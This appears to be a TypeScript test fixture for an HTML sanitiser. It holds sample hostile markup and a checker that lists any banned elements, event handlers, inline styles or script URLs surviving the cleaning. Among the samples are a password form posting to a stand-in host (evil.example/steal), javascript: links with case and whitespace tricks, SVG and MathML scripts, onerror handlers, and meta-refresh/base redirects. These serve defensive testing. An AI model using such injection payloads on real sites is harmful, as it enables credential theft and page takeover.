/**
 * Content-managed markup as an attacker would write it, for the screens that
 * show the web service's markup: each sample tries one way to take over the
 * page (a form that posts the password elsewhere, a page-wide style, an
 * overlay, frames and plug-ins, script addresses, SVG and MathML scripts,
 * event handlers, elements that change the page's base or refresh it).
 */
export const HOSTILE_SAMPLES: Record<string, string> = {
  'a form posting a password elsewhere':
    '<form action="https://evil.example/steal" method="post"><input type="password" name="password" placeholder="Password">' +
    '<textarea name="note"></textarea><select name="s"><option>1</option></select><button type="submit">Sign in</button></form>',
  'a page-wide style': '<style>body { display: none !important; }</style>',
  'a full-screen overlay': '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Please sign in again</div>',
  'frames and plug-ins': '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">',
  'script addresses': '<a href="javascript:window.__hostile=1">Offer</a><a href=" JaVaScRiPt:window.__hostile=1">More</a>',
  'an SVG with a script': '<svg><script>window.__hostile=1</script><a href="javascript:window.__hostile=1"><text>x</text></a></svg>',
  'a MathML link': '<math><mi xlink:href="javascript:window.__hostile=1">x</mi></math>',
  'event handlers': '<img src="x-missing.png" onerror="window.__hostile=1"><p onclick="window.__hostile=1" onmouseover="window.__hostile=1">Tap</p>',
  'page-level elements':
    '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
};

/** Text that the cleaning keeps, so a test sees the markup was shown at all. */
export const KEPT_TEXT = 'Recharge offers for every operator';

/** All the samples in one text, the kept paragraph last. */
export const HOSTILE_MARKUP = Object.values(HOSTILE_SAMPLES).join('') + `<p class="kept"><b>${KEPT_TEXT}</b></p>`;

/**
 * What of the hostile markup is left inside an element: every element, event
 * attribute, inline style and script address that must not survive (an empty
 * list when the cleaning did its work). Self-contained, so that a browser test
 * can run it in the page.
 */
export function hostile_left(roots: Element | Element[]): string[] {
  const left: string[] = [];
  for (const root of Array.isArray(roots) ? roots : [roots]) {
    const banned = 'form,input,button,textarea,select,option,style,iframe,frame,object,embed,link,meta,base,script,svg,math';
    for (const element of Array.from(root.querySelectorAll(banned))) left.push('<' + element.tagName.toLowerCase() + '>');
    for (const element of Array.from(root.querySelectorAll('*'))) {
      for (const attribute of Array.from(element.attributes)) {
        const name = attribute.name.toLowerCase();
        // a browser ignores blanks and control characters inside a scheme
        const value = [...attribute.value].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase();
        if (name.startsWith('on')) left.push(`${name} on <${element.tagName.toLowerCase()}>`);
        else if (name === 'style') left.push(`style on <${element.tagName.toLowerCase()}>`);
        else if (/^(javascript|vbscript|data):/.test(value)) left.push(`${name}="${attribute.value}"`);
      }
    }
  }
  return left;
}
